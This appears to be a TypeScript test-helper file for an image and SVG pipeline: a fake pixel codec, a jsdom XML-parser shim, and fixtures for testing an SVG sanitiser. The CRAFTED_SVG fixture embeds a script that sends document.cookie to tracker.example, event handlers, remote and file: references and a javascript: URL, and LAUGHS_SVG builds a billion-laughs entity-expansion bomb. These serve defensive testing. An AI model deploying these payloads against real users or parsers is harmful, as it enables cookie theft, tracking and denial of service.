// Pictures for tests, which have no image decoder: raw RGBA bytes behind a
// small header, and a codec that reads them, draws them at any size (nearest
// pixel) and "encodes" by tagging the pixels with the kind asked for.

import { createRequire } from 'node:module';

import type { DrawnPicture, EncodedType, LoadedPicture, PictureCodec } from './pictureCodec';

const MAGIC = [0x52, 0x41, 0x57]; // "RAW"
const ENCODED_TAG: Readonly<Record<EncodedType, number>> = { 'image/jpeg': 0x4a, 'image/png': 0x50 };

type Pixel = readonly [number, number, number, number];

export function rasterBytes(width: number, height: number, pixel: (x: number, y: number) => Pixel): Uint8Array {
  const bytes = new Uint8Array(7 + width * height * 4);
  bytes.set(MAGIC);
  new DataView(bytes.buffer).setUint16(3, width);
  new DataView(bytes.buffer).setUint16(5, height);
  for (let y = 0; y < height; y += 1) {
    for (let x = 0; x < width; x += 1) bytes.set(pixel(x, y), 7 + (y * width + x) * 4);
  }
  return bytes;
}

/** Colours that change from pixel to pixel, as in a photograph. */
export const photo = (x: number, y: number): Pixel => [(x * 37 + y * 11) % 256, (x * 13 + 7) % 256, (y * 7 + x * 3) % 256, 255];
/** One colour, as in a flat graphic. */
export const flat = (): Pixel => [40, 90, 200, 255];

/** What the fake encoder wrote: the kind's tag, then the drawing as raster bytes. */
export function encodedKind(bytes: Uint8Array): EncodedType | undefined {
  if (bytes[0] === ENCODED_TAG['image/jpeg']) return 'image/jpeg';
  if (bytes[0] === ENCODED_TAG['image/png']) return 'image/png';
  return undefined;
}

export function encodedSize(bytes: Uint8Array): { width: number; height: number } {
  const view = new DataView(bytes.buffer, bytes.byteOffset + 1);
  return { width: view.getUint16(3), height: view.getUint16(5) };
}

export interface FakeCodec extends PictureCodec {
  encodes: { type: EncodedType; quality: number }[];
  failEncoding: boolean;
}

function parse(bytes: Uint8Array): { width: number; height: number; rgba: Uint8Array } | undefined {
  const offset = encodedKind(bytes) ? 1 : 0;
  if (MAGIC.some((b, i) => bytes[offset + i] !== b)) return undefined;
  const view = new DataView(bytes.buffer, bytes.byteOffset + offset);
  const width = view.getUint16(3);
  const height = view.getUint16(5);
  return { width, height, rgba: bytes.subarray(offset + 7) };
}

export function fakeCodec(): FakeCodec {
  const codec: FakeCodec = {
    encodes: [],
    failEncoding: false,
    load(bytes): Promise<LoadedPicture | undefined> {
      const source = parse(bytes);
      if (!source || source.width === 0 || source.height === 0) return Promise.resolve(undefined);
      const draw = (width: number, height: number): DrawnPicture => {
        const drawn = rasterBytes(width, height, (x, y) => {
          const at = (Math.floor((y * source.height) / height) * source.width + Math.floor((x * source.width) / width)) * 4;
          return [source.rgba[at] ?? 0, source.rgba[at + 1] ?? 0, source.rgba[at + 2] ?? 0, source.rgba[at + 3] ?? 0];
        });
        return {
          width,
          height,
          pixels: () => new Uint8ClampedArray(drawn.subarray(7)),
          encode(type, quality) {
            codec.encodes.push({ type, quality });
            if (codec.failEncoding) return Promise.resolve(undefined);
            return Promise.resolve(new Uint8Array([ENCODED_TAG[type], ...drawn]));
          },
        };
      };
      return Promise.resolve({ width: source.width, height: source.height, draw });
    },
  };
  return codec;
}

interface XmlWindow {
  DOMParser: typeof DOMParser;
  XMLSerializer: typeof XMLSerializer;
}

/**
 * Gives a test that runs in Node the browser's XML parser and serialiser,
 * with which SVG pictures are read, without making the whole file run in
 * a page (whose typed arrays the shell fakes do not take for their own).
 */
export function installXmlParser(): void {
  if (typeof globalThis.DOMParser === 'function') return;
  const { JSDOM } = createRequire(import.meta.url)('jsdom') as { JSDOM: new (html: string) => { window: XmlWindow } };
  const { window } = new JSDOM('');
  Object.assign(globalThis, { DOMParser: window.DOMParser, XMLSerializer: window.XMLSerializer });
}

/**
 * An SVG ornament that does more than draw: a script, event handlers,
 * foreign content, animation, and references outside the file, remote and
 * `file:`, in every place SVG allows them.
 */
export const CRAFTED_SVG = `<?xml version="1.0" encoding="UTF-8"?>
<?xml-stylesheet type="text/css" href="https://tracker.example/sheet.css"?>
<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd">
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:tool="http://tool.example/ns" viewBox="0 0 100 20" onload="alert(1)" tool:export="file:///home/ann/ornament.png">
  <style>@import url("https://tracker.example/import.css"); path { fill: black }</style>
  <style>.band { fill: url(#shade); stroke: black }</style>
  <script>fetch('https://tracker.example/?' + document.cookie)</script>
  <script xlink:href="https://tracker.example/run.js"/>
  <foreignObject width="10" height="10"><div xmlns="http://www.w3.org/1999/xhtml">Click</div></foreignObject>
  <defs><linearGradient id="shade"><stop offset="0" stop-color="black"/></linearGradient></defs>
  <image href="file:///home/ann/Pictures/private.png" width="10" height="10"/>
  <image xlink:href="https://tracker.example/pixel.png" width="1" height="1"/>
  <use href="https://tracker.example/more.svg#leaf"/>
  <a href="https://tracker.example/"><rect class="band" width="100" height="4" onclick="alert(2)"/></a>
  <g transform="translate(10 0)" style="fill:url('https://tracker.example/paint.svg#p')">
    <path d="M0 8L80 8L80 12L0 12Z" fill="url(#shade)"/>
  </g>
  <set attributeName="href" to="javascript:alert(3)"/>
  <circle cx="50" cy="16" r="3"/>
</svg>
`;

/** What no drawing kept from CRAFTED_SVG may hold. */
export const NOT_IN_DRAWING = ['script', 'onload', 'onclick', 'foreignObject', 'tracker.example', 'file:', '@import', 'javascript:', 'DOCTYPE', 'xml-stylesheet', 'tool:'];

/**
 * A picture of nine levels of nested entities, each ten of the one below:
 * a few hundred bytes that a parser expanding them turns into gigabytes.
 */
export const LAUGHS_SVG = [
  '<?xml version="1.0"?>',
  '<!DOCTYPE svg [',
  '  <!ENTITY a "lol">',
  ...'bcdefghi'.split('').map((name, i) => `  <!ENTITY ${name} "${`&${'abcdefghi'.charAt(i)};`.repeat(10)}">`),
  ']>',
  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><rect width="10" height="10"/><text>&i;</text></svg>',
].join('\n');
